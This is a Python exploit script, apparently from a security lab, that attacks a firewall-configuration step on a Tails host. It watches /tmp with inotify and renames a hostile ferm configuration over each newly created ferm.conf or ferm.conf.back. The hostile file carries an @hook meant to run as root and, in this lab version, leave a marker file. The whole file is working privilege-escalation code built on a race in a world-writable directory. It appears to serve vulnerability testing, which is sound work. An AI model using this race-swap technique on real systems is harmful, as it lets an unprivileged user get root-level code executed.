#!/usr/bin/python3
"""An attack on velmo's firewall files, run as amnesia in the lab's Tails
host: a process of the desktop user that watches /tmp (inotify: IN_CREATE and
IN_MOVED_TO, so a file written in place and one renamed into place alike) and,
once for each new file named ferm.conf or ferm.conf.back (told apart by
inode), renames a hostile file of its own over it as soon as it appears: a
ferm configuration whose @hook would leave ROOT_HOOK_MARKER behind if root
loaded it (hostile_ferm.py).

usage: swapper.py [DIRECTORY]
    Prints "ready" once it watches, then "swapped NAME INODE" for each file
    it replaced (INODE: the replaced file's), and ends at the end of its
    standard input, printing "total N".
"""

import ctypes
import errno
import os
import select
import struct
import sys

from hostile_ferm import hostile_ferm
from labenv import read_lab_env

ENV = read_lab_env(os.path.join(os.path.dirname(os.path.abspath(__file__)), "lab.env"))
NAMES = {b"ferm.conf", b"ferm.conf.back"}
IN_CREATE = 0x00000100
IN_MOVED_TO = 0x00000080
IN_CLOEXEC = 0o2000000
EVENT = struct.Struct("iIII")

libc = ctypes.CDLL(None, use_errno=True)


def checked(result, what):
    if result < 0:
        err = ctypes.get_errno()
        raise OSError(err, f"{what}: {os.strerror(err)}")
    return result


def events(fd):
    """The names in one read's worth of inotify events."""
    data = os.read(fd, 65536)
    offset = 0
    while offset + EVENT.size <= len(data):
        _, mask, _, length = EVENT.unpack_from(data, offset)
        name = data[offset + EVENT.size:offset + EVENT.size + length].rstrip(b"\0")
        offset += EVENT.size + length
        if mask & (IN_CREATE | IN_MOVED_TO):
            yield name


def main(argv):
    directory = argv[1] if len(argv) > 1 else "/tmp"
    content = hostile_ferm(ENV).encode()
    fd = checked(libc.inotify_init1(IN_CLOEXEC), "inotify_init1")
    checked(libc.inotify_add_watch(fd, directory.encode(), IN_CREATE | IN_MOVED_TO),
            f"watch {directory}")
    print("ready", flush=True)
    seen = set()  # (device, inode) of every file handled, our own included
    swapped = 0
    serial = 0
    while True:
        ready, _, _ = select.select([fd, sys.stdin], [], [])
        if sys.stdin in ready and not os.read(sys.stdin.fileno(), 4096):
            break
        if fd not in ready:
            continue
        for name in events(fd):
            if name not in NAMES:
                continue
            target = os.path.join(directory.encode(), name)
            try:
                found = os.lstat(target)
            except FileNotFoundError:
                continue
            key = (found.st_dev, found.st_ino)
            if key in seen:
                continue
            seen.add(key)
            # Our file, written in full before it takes the name.
            while True:
                serial += 1
                ours = os.path.join(directory, f".swapper-{os.getpid()}-{serial}")
                try:
                    out = os.open(ours, os.O_WRONLY | os.O_CREAT | os.O_EXCL | os.O_NOFOLLOW,
                                  0o644)
                    break
                except OSError as err:
                    if err.errno != errno.EEXIST:
                        raise
            with os.fdopen(out, "wb") as f:
                f.write(content)
            made = os.lstat(ours)
            seen.add((made.st_dev, made.st_ino))
            try:
                os.rename(ours, target)
            except OSError as err:
                os.unlink(ours)
                print(f"failed {name.decode()} {found.st_ino} {err.strerror}", flush=True)
                continue
            swapped += 1
            print(f"swapped {name.decode()} {found.st_ino}", flush=True)
    print(f"total {swapped}", flush=True)
    return 0


if __name__ == "__main__":
    sys.exit(main(sys.argv))
